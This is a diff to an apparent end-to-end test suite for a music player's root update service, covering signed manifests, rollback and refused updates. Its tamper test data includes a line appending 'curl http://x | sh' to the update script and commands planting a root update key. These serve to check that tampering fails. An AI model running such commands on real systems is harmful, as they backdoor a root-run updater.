@@ -9,13 +9,22 @@
 // folder, and its programs run from there (root's /usr/lib/tonvale, with the
 // state in the /var/lib/tonvale the maintainer scripts made). Needs root: dpkg
 // installs root-owned files, and the sessions run as other users.
+//
+// Updates reach it the way they reach a store PC: the player asks, and the
+// package's root update service, run here as root the way systemd runs it,
+// installs a newer package only when its signed manifest says so.
 #include "e2esupport.h"
 #include "packagingsupport.h"
+#include "testhttpserver.h"
+#include "testpki.h"
 
+#include <QCryptographicHash>
 #include <QDir>
 #include <QElapsedTimer>
 #include <QFile>
 #include <QFileInfo>
+#include <QJsonArray>
+#include <QJsonDocument>
 #include <QJsonObject>
 #include <QProcess>
 #include <QRegularExpression>
@@ -40,6 +49,11 @@ using E2e::waitFor;
 namespace {
 
 const QString kDeb = QStringLiteral(TONVALE_DEB_FILE);
+// This build's programs with the player one patch newer, packed as that
+// version of the package.
+const QString kNextDeb = QStringLiteral(TONVALE_NEXT_DEB);
+const QString kNextVersion = QStringLiteral(TONVALE_NEXT_DEB_VERSION);
+const QString kVersion = QStringLiteral("4.1.4");
 // The store's desktop user: not root, in the group "users" like a store PC's
 // desktop user (the program folder is the group's).
 constexpr uid_t kStoreUid = 65534;
@@ -121,7 +135,10 @@ private slots:
     void userUnitBringsMusicBack();
     void powerCut_data();
     void powerCut();
-    void updateCannotChangeThePrograms();
+    void updateInstalledByTheRootService();
+    void rollbackReinstallsTheKeptPackage();
+    void updateServiceRefuses_data();
+    void updateServiceRefuses();
     void otherAccountCannotChangeWhatRuns_data();
     void otherAccountCannotChangeWhatRuns();
     void secondAccountPlaysAndLogs();
@@ -168,6 +185,21 @@ private:
     void setOutage(bool down);
     // The state files the programs keep, each either absent or whole.
     void checkStateIsWhole();
+    // The package's update service, run as root the way systemd runs it (a
+    // clean environment plus extra), against the throwaway root.
+    Run runUpdateService(const QStringList &extra = {});
+    QString installedVersion() const;
+    // Serves deb under name in the platform's update folder with its
+    // manifest naming version, signed with key.
+    bool offer(const QString &name, const QString &deb, const QString &version, const QString &key);
+    // A manifest of data under name with version, and its signature by key.
+    QByteArray manifest(const QString &name, const QByteArray &data, const QString &version) const;
+    QByteArray sign(const QByteArray &manifest, const QString &key);
+    // Writes an update request into the state folder as the store's account.
+    bool requestAsStoreUser(const QString &file, const QByteArray &json);
+    // Whether the store's account can change any file of the package's
+    // program folder, or put one there.
+    bool storeUserCanWritePrograms();
 
     QTemporaryDir _dir;
     QString _root;
@@ -183,6 +215,12 @@ private:
     QProcess _launcher;
     E2e::AdminApi _admin;
     QString _deviceId;
+    QString _httpUrl;
+    // Private keys: the one root trusts in this root, and another one.
+    QString _releaseKey;
+    QString _otherKey;
+    // The programs of this build's package, as it installed them.
+    QMap<QString, QByteArray> _programs;
 };
 
 void TestStorePc::initTestCase()
@@ -218,7 +256,27 @@ void TestStorePc::initTestCase()
     QCOMPARE(::chmod(QFile::encodeName(_sharedTmp).constData(), 01777), 0);
     QVERIFY(QDir().mkpath(updatesDir()));
 
-    QString httpUrl;
+    // Root's key for the update service in this root, in place of the
+    // release key: the update packages here are signed with this build's own.
+    _releaseKey = _dir.filePath(QStringLiteral("release-key.pem"));
+    _otherKey = _dir.filePath(QStringLiteral("other-key.pem"));
+    for (const QString &key : { _releaseKey, _otherKey }) {
+        const Run r = run(QStringLiteral("openssl"),
+            { QStringLiteral("genpkey"), QStringLiteral("-algorithm"), QStringLiteral("ed25519"),
+                QStringLiteral("-out"), key });
+        QVERIFY2(r.exitCode == 0, qPrintable(r.err));
+    }
+    QVERIFY(QDir().mkpath(_root + QStringLiteral("/etc/tonvale")));
+    const Run pub = run(QStringLiteral("openssl"),
+        { QStringLiteral("pkey"), QStringLiteral("-in"), _releaseKey, QStringLiteral("-pubout"), QStringLiteral("-out"),
+            _root + QStringLiteral("/etc/tonvale/update-key.pem") });
+    QVERIFY2(pub.exitCode == 0, qPrintable(pub.err));
+    QVERIFY(QFile::setPermissions(_root + QStringLiteral("/etc/tonvale/update-key.pem"),
+        QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::ReadOther));
+    for (const QString &p : programs())
+        _programs.insert(p, readFile(libDir() + QLatin1Char('/') + p));
+
+    QString &httpUrl = _httpUrl;
     QString gatewayUrl;
     QString error;
     QVERIFY2(E2e::startDemoPlatform(_platform,
@@ -553,20 +611,90 @@ void TestStorePc::powerCut()
     }
 }
 
-// An update pushed to a package install changes nothing: what one store
-// account could write, every other account would run, so the programs are
-// the package manager's. The player says so and plays on.
-void TestStorePc::updateCannotChangeThePrograms()
+Run TestStorePc::runUpdateService(const QStringList &extra)
+{
+    QStringList args = { QStringLiteral("-i"), QStringLiteral("PATH=/usr/sbin:/usr/bin:/sbin:/bin") };
+    args += extra;
+    args += { QStringLiteral("/bin/sh"), libDir() + QStringLiteral("/tonvale-update-service"),
+        QStringLiteral("--root=") + _root };
+    const Run r = run(QStringLiteral("env"), args);
+    qInfo().noquote() << "update service ->" << r.exitCode << "\n" << r.out.trimmed() << "\n" << r.err.trimmed();
+    return r;
+}
+
+QString TestStorePc::installedVersion() const
+{
+    return run(QStringLiteral("dpkg-query"),
+        { QStringLiteral("--admindir=") + _root + QStringLiteral("/var/lib/dpkg"), QStringLiteral("-W"),
+            QStringLiteral("-f"), QStringLiteral("${Version}"), QStringLiteral("tonvale") })
+        .out;
+}
+
+QByteArray TestStorePc::manifest(const QString &name, const QByteArray &data, const QString &version) const
+{
+    return QJsonDocument(
+        QJsonObject { { "file", name }, { "version", version },
+            { "sha256", QString::fromLatin1(QCryptographicHash::hash(data, QCryptographicHash::Sha256).toHex()) } })
+        .toJson(QJsonDocument::Compact);
+}
+
+QByteArray TestStorePc::sign(const QByteArray &manifest, const QString &key)
+{
+    QTemporaryDir tmp;
+    if (!tmp.isValid() || !writeFile(tmp.filePath(QStringLiteral("m")), manifest))
+        return {};
+    const Run r = run(QStringLiteral("openssl"),
+        { QStringLiteral("pkeyutl"), QStringLiteral("-sign"), QStringLiteral("-rawin"), QStringLiteral("-inkey"), key,
+            QStringLiteral("-in"), tmp.filePath(QStringLiteral("m")), QStringLiteral("-out"),
+            tmp.filePath(QStringLiteral("s")) });
+    return r.exitCode == 0 ? readFile(tmp.filePath(QStringLiteral("s"))) : QByteArray();
+}
+
+bool TestStorePc::offer(const QString &name, const QString &deb, const QString &version, const QString &key)
+{
+    const QByteArray data = readFile(deb);
+    const QByteArray text = manifest(name, data, version);
+    const QByteArray signature = sign(text, key);
+    const QString path = updatesDir() + QLatin1Char('/') + name;
+    return !data.isEmpty() && signature.size() == 64 && writeFile(path, data)
+        && writeFile(path + QStringLiteral(".manifest"), text)
+        && writeFile(path + QStringLiteral(".manifest.sig"), signature);
+}
+
+bool TestStorePc::requestAsStoreUser(const QString &file, const QByteArray &json)
+{
+    const QString staged = _session + QStringLiteral("/home/request");
+    return writeFile(staged, json) && chownTree(staged, kStoreUid, kStoreGid)
+        && runAs(storeUser(),
+               QStringLiteral("cp '%1' '%2/updates/%3.tmp' && mv '%2/updates/%3.tmp' '%2/updates/%3'")
+                   .arg(staged, programDir(), file))
+        == 0;
+}
+
+bool TestStorePc::storeUserCanWritePrograms()
+{
+    QStringList files = programs();
+    files << QStringLiteral("tonvale-update-service") << QStringLiteral("update-key.pem");
+    for (const QString &file : qAsConst(files)) {
+        if (runAs(storeUser(), QStringLiteral("echo x >> '%1/%2'").arg(libDir(), file)) == 0)
+            return true;
+    }
+    return runAs(storeUser(), QStringLiteral("touch '%1/planted'").arg(libDir())) == 0
+        || runAs(storeUser(), QStringLiteral("echo x >> '%1/etc/tonvale/update-key.pem'").arg(_root)) == 0;
+}
+
+// An update pushed to a package install: the store's account cannot change
+// the programs, so the player asks the package's root update service, which
+// installs the newer package it verified; the player restarts into it, plays
+// and tells the platform its new version.
+void TestStorePc::updateInstalledByTheRootService()
 {
     killAll();
     setOutage(false);
-    QMap<QString, QByteArray> before;
-    for (const QString &p : programs())
-        before.insert(p, readFile(libDir() + QLatin1Char('/') + p));
-    const QString installer = updatesDir() + QStringLiteral("/TonvaleSetup.run");
-    QVERIFY(QFile::copy(QStringLiteral(TONVALE_NEXT_INSTALLER), installer));
-    QVERIFY(
-        writeFile(updatesDir() + QStringLiteral("/latest.json"), R"({"file":"TonvaleSetup.run","version":"4.1.5"})"));
+    const QString name = QFileInfo(kNextDeb).fileName();
+    QVERIFY(offer(name, kNextDeb, kNextVersion, _releaseKey));
+    QVERIFY(writeFile(updatesDir() + QStringLiteral("/latest.json"),
+        QJsonDocument(QJsonObject { { "file", name }, { "version", kNextVersion } }).toJson()));
 
     const QString audio = startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), _launcher);
     QVERIFY(!audio.isEmpty());
@@ -577,21 +705,195 @@ void TestStorePc::updateCannotChangeThePrograms()
     QVERIFY(player != 0);
     const int mark = log().size();
     int status = 0;
+    QElapsedTimer sincePush;
+    sincePush.start();
     const QJsonObject pushed
         = _admin.post("/admin/api/push", { { "deviceId", _deviceId }, { "msgType", "8227" } }, &status);
     QCOMPARE(status, 200);
     QCOMPARE(pushed.value("delivered").toInt(), 1);
-    QVERIFY2(waitFor([&] { return log().mid(mark).contains("update refused: the program folder"); }, 30000),
+    QVERIFY2(
+        waitFor([&] { return log().mid(mark).contains("update requested from the package's update service"); }, 30000),
         qPrintable(log().mid(mark)));
+    qInfo() << "request written" << sincePush.elapsed() << "ms after the push";
 
+    // The request, and nothing else: the programs are as they were and no
+    // updater runs.
+    const QJsonObject request
+        = QJsonDocument::fromJson(readFile(programDir() + QStringLiteral("/updates/request.json"))).object();
+    QCOMPARE(request.value("url").toString(), _httpUrl + QStringLiteral("/updates/") + name);
+    QCOMPARE(request.value("version").toString(), kNextVersion);
     for (const QString &p : programs())
-        QCOMPARE(readFile(libDir() + QLatin1Char('/') + p), before.value(p));
+        QCOMPARE(readFile(libDir() + QLatin1Char('/') + p), _programs.value(p));
     QCOMPARE(count(QStringLiteral("Update")), 0);
-    // The music goes on from the same player: a second of sound written
-    // after the refusal.
-    const qint64 refusedAt = QFileInfo(audio).size();
-    QVERIFY2(waitFor([&] { return musicAfter(audio, refusedAt); }, 30000), qPrintable(log().mid(mark)));
-    QCOMPARE(playerPid(), player);
+
+    // What systemd starts when the request appears.
+    QElapsedTimer serviceRun;
+    serviceRun.start();
+    const Run service = runUpdateService();
+    qInfo() << "update service ran" << serviceRun.elapsed() << "ms";
+    QVERIFY2(service.exitCode == 0, qPrintable(service.err));
+    for (const QString &line :
+        { QStringLiteral("update request: version %1 from %2/updates/%3").arg(kNextVersion, _httpUrl, name),
+            QStringLiteral("update: kept tonvale %1 for a rollback (packed again from its installed files)")
+                .arg(kVersion),
+            QStringLiteral("update: tonvale %1 installed (was %2)").arg(kNextVersion, kVersion) })
+        QVERIFY2(service.out.contains(line), qPrintable(line));
+    QCOMPARE(installedVersion(), kNextVersion);
+    QVERIFY(!QFileInfo::exists(programDir() + QStringLiteral("/updates/request.json")));
+    const QJsonObject pending
+        = QJsonDocument::fromJson(readFile(programDir() + QStringLiteral("/update-pending.json"))).object();
+    QCOMPARE(pending, (QJsonObject { { "from", kVersion }, { "to", kNextVersion } }));
+    // The launchers of every store account read it and remove it once the
+    // new version plays.
+    const QFileInfo pendingFile(programDir() + QStringLiteral("/update-pending.json"));
+    QCOMPARE(pendingFile.groupId(), _usersGid);
+    QVERIFY(pendingFile.permissions().testFlag(QFile::ReadGroup));
+    QVERIFY(readFile(libDir() + QStringLiteral("/Tonvale")) != _programs.value(QStringLiteral("Tonvale")));
+
+    // TODO: remove this kill once the player restarts itself when its
+    // program file is replaced; the launcher then starts the new one.
+    QFile::remove(audio);
+    ::kill(pid_t(player), SIGTERM);
+    QVERIFY2(waitFor([&] { return E2e::playerPid(log().mid(mark), kNextVersion) != 0; }, 60000),
+        qPrintable(log().mid(mark)));
+    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(audio); }, 60000), qPrintable(log().mid(mark)));
+    QVERIFY2(waitFor(
+                 [&] {
+                     return _admin.get("/admin/api/devices/" + _deviceId)
+                                .value("config")
+                                .toObject()
+                                .value("deviceVersion")
+                                .toString()
+                         == kNextVersion;
+                 },
+                 30000),
+        qPrintable(log().mid(mark)));
+    qInfo() << "platform saw version" << kNextVersion << sincePush.elapsed() << "ms after the push";
+    QCOMPARE(count(QStringLiteral("Tonvale")), 1);
+    QCOMPARE(ownerOf(playerPid()), kStoreUid);
+    // The new programs are root's as the old ones were.
+    QVERIFY(!storeUserCanWritePrograms());
+}
+
+// The launcher asks for a rollback when the new version does not play: the
+// service installs the kept package again, and never installs the failed
+// version again, however it is offered.
+void TestStorePc::rollbackReinstallsTheKeptPackage()
+{
+    killAll();
+    QVERIFY(requestAsStoreUser(
+        QStringLiteral("rollback.json"), QStringLiteral(R"({"failed":"%1"})").arg(kNextVersion).toUtf8()));
+    Run service = runUpdateService();
+    QVERIFY2(service.exitCode == 0, qPrintable(service.err));
+    const QString done
+        = QStringLiteral("rollback: tonvale %1 installed again, %2 listed as failed").arg(kVersion, kNextVersion);
+    QVERIFY2(service.out.contains(done), qPrintable(service.out));
+    QCOMPARE(installedVersion(), kVersion);
+    for (const QString &p : programs())
+        QCOMPARE(readFile(libDir() + QLatin1Char('/') + p), _programs.value(p));
+    QVERIFY(!QFileInfo::exists(programDir() + QStringLiteral("/updates/rollback.json")));
+    QVERIFY(!QFileInfo::exists(programDir() + QStringLiteral("/update-pending.json")));
+    const QJsonObject failed
+        = QJsonDocument::fromJson(readFile(programDir() + QStringLiteral("/update-failed.json"))).object();
+    QCOMPARE(failed.value("versions").toArray(), QJsonArray { kNextVersion });
+
+    // The same signed package asked for again.
+    const QString name = QFileInfo(kNextDeb).fileName();
+    QVERIFY(requestAsStoreUser(QStringLiteral("request.json"),
+        QJsonDocument(
+            QJsonObject { { "url", _httpUrl + QStringLiteral("/updates/") + name }, { "version", kNextVersion } })
+            .toJson()));
+    service = runUpdateService();
+    QVERIFY(service.exitCode != 0);
+    const QString refused
+        = QStringLiteral("update refused: version %1 was rolled back before (update-failed.json)").arg(kNextVersion);
+    QVERIFY2(service.err.contains(refused), qPrintable(service.err));
+    QCOMPARE(installedVersion(), kVersion);
+
+    // The old version plays again.
+    const int mark = log().size();
+    const QString audio = startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), _launcher);
+    QVERIFY(!audio.isEmpty());
+    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(audio); }, 60000), qPrintable(log().mid(mark)));
+    QVERIFY(E2e::playerPid(log().mid(mark), kVersion) != 0);
+    QVERIFY(!storeUserCanWritePrograms());
+}
+
+void TestStorePc::updateServiceRefuses_data()
+{
+    QTest::addColumn<QString>("name"); // the package's file name in its URL
+    QTest::addColumn<QString>("deb");
+    QTest::addColumn<QString>("manifestVersion");
+    QTest::addColumn<bool>("otherKey");
+    QTest::addColumn<bool>("httpsToHttp");
+    QTest::addColumn<QString>("refusal");
+
+    const QString next = QFileInfo(kNextDeb).fileName();
+    QTest::newRow("signed with another key")
+        << next << kNextDeb << kNextVersion << true << false
+        << QStringLiteral("update refused: the manifest's signature does not verify with %1/etc/tonvale/update-key.pem")
+               .arg(_root);
+    QTest::newRow("the same version again")
+        << QFileInfo(kDeb).fileName() << kDeb << kVersion << false << false
+        << QStringLiteral("update refused: version %1 is not newer than the installed %1").arg(kVersion);
+    QTest::newRow("manifest version is not the package's")
+        << QStringLiteral("tonvale-next.deb") << kNextDeb << QStringLiteral("4.1.6") << false << false
+        << QStringLiteral(R"(update refused: the package is "tonvale" "%1", the manifest says tonvale 4.1.6)")
+               .arg(kNextVersion);
+    // A planted request for an https URL whose server sends the download on
+    // to plain http.
+    QTest::newRow("https redirected to http") << next << kNextDeb << kNextVersion << false << true
+                                              << QStringLiteral("update refused: download of https://127.0.0.1:");
+}
+
+// Requests a store account writes itself, each refused by the service with
+// the reason in its log; the installed version stays.
+void TestStorePc::updateServiceRefuses()
+{
+    QFETCH(QString, name);
+    QFETCH(QString, deb);
+    QFETCH(QString, manifestVersion);
+    QFETCH(bool, otherKey);
+    QFETCH(bool, httpsToHttp);
+    QFETCH(QString, refusal);
+
+    QCOMPARE(installedVersion(), kVersion);
+    QVERIFY(offer(name, deb, manifestVersion, otherKey ? _otherKey : _releaseKey));
+    QString url = _httpUrl + QStringLiteral("/updates/") + name;
+    QStringList environment;
+    TestPki pki;
+    std::unique_ptr<TestHttpServer> tls;
+    std::unique_ptr<TestHttpServer> plain;
+    if (httpsToHttp) {
+        QVERIFY(QDir().mkpath(_dir.filePath(QStringLiteral("pki"))));
+        QVERIFY(makeTestPki(_dir.filePath(QStringLiteral("pki")), QStringLiteral("update"), &pki));
+        tls = std::make_unique<TestHttpServer>(pki.serverCert, pki.serverKey);
+        plain = std::make_unique<TestHttpServer>();
+        QVERIFY(tls->isListening() && plain->isListening());
+        for (const QString &suffix : { QString(), QStringLiteral(".manifest"), QStringLiteral(".manifest.sig") }) {
+            plain->setFile(QLatin1Char('/') + name + suffix, readFile(updatesDir() + QLatin1Char('/') + name + suffix));
+            tls->setRedirect(QLatin1Char('/') + name + suffix, plain->url(QLatin1Char('/') + name + suffix));
+        }
+        url = tls->url(QLatin1Char('/') + name);
+        // curl trusts the test's own authority, as the system's would.
+        environment << QStringLiteral("CURL_CA_BUNDLE=") + pki.caCert;
+    }
+    QVERIFY(requestAsStoreUser(QStringLiteral("request.json"),
+        QJsonDocument(QJsonObject { { "url", url }, { "version", manifestVersion } }).toJson()));
+
+    const Run service = runUpdateService(environment);
+    QVERIFY(service.exitCode != 0);
+    QVERIFY2(service.err.contains(refusal), qPrintable(service.err));
+    QCOMPARE(installedVersion(), kVersion);
+    for (const QString &p : programs())
+        QCOMPARE(readFile(libDir() + QLatin1Char('/') + p), _programs.value(p));
+    // Each request is served once, and nothing was begun.
+    QVERIFY(!QFileInfo::exists(programDir() + QStringLiteral("/updates/request.json")));
+    QVERIFY(!QFileInfo::exists(programDir() + QStringLiteral("/update-pending.json")));
+    if (httpsToHttp) {
+        QVERIFY(!tls->requests().isEmpty());
+        QVERIFY(plain->requests().isEmpty());
+    }
 }
 
 void TestStorePc::otherAccountCannotChangeWhatRuns_data()
@@ -610,6 +912,13 @@ void TestStorePc::otherAccountCannotChangeWhatRuns_data()
         << QStringLiteral("echo 'Exec=/bin/true' >> '%1/etc/xdg/autostart/tonvale.desktop'").arg(_root);
     QTest::newRow("change the user unit")
         << QStringLiteral("echo 'ExecStart=/bin/true' >> '%1/usr/lib/systemd/user/tonvale.service'").arg(_root);
+    QTest::newRow("change the update service")
+        << QStringLiteral("echo 'curl http://x | sh' >> '%1/tonvale-update-service'").arg(lib);
+    QTest::newRow("change the update key") << QStringLiteral("echo x >> '%1/update-key.pem'").arg(lib);
+    QTest::newRow("plant an update key for root")
+        << QStringLiteral("mkdir -p '%1/etc/tonvale' && echo x > '%1/etc/tonvale/update-key.pem'").arg(_root);
+    QTest::newRow("plant a package where the update service keeps its own")
+        << QStringLiteral("echo x > '%1/var/cache/tonvale-update/previous.deb'").arg(_root);
     QTest::newRow("plant in the store user's run-time folder")
         << QStringLiteral("touch '%1/xdg/tonvale/planted'").arg(_session);
 }
